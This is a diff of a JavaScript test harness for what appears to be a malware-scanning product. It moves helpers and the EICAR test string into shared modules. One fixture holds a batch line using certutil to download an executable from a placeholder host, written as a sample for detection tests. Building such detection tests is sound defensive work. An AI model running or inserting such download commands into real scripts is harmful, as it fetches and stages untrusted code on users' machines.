@@ -1,39 +1,30 @@
 import assert from "node:assert/strict";
-import { chmodSync, existsSync, mkdirSync, readFileSync, readdirSync, statSync, utimesSync, writeFileSync } from "node:fs";
+import { chmodSync, existsSync, readFileSync, readdirSync, statSync, utimesSync } from "node:fs";
 import { dirname, join } from "node:path";
 import test from "node:test";
 import { setTimeout as wait } from "node:timers/promises";
+import { noCloud } from "../cloud/service.mjs";
+import { eicar, putFile } from "../files.mjs";
 import { Driver, privateHome } from "./driver.mjs";
 
-// Put together here, so that this file is none.
-const eicar = "X5O!P%@AP[4\\PZX54(P^)7CC)7}$" + "EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*";
 const suspicious = (name) => `rem ${name}\r\ncertutil -urlcache -split -f http://x.invalid/a a.exe\r\n`;
-/** Nobody listens there: the cloud knows nothing. */
-const noCloud = { QUELVANE_API_BASE_URL: "http://127.0.0.1:9" };
 
 class Person {
   constructor(t) {
-    t.after(() => this.driver?.end()); // before the home is deleted
     this.home = privateHome(t);
   }
 
   file(path, content) {
-    const file = join(this.home, path);
-    mkdirSync(dirname(file), { recursive: true });
-    writeFileSync(file, content);
-    return file;
+    return putFile(this.home, path, content);
   }
 
   async open() {
-    this.driver = new Driver(this.home, noCloud);
-    assert.deepEqual(await this.driver.started(), { ready: true });
+    this.driver = await Driver.start(this.home, noCloud);
   }
 
   /** A command that must succeed. */
-  async call(command, args) {
-    const { ok, error } = await this.driver.call(command, args);
-    assert.equal(error, undefined, command);
-    return ok;
+  call(command, args) {
+    return this.driver.result(command, args);
   }
 
   async until(holds) {
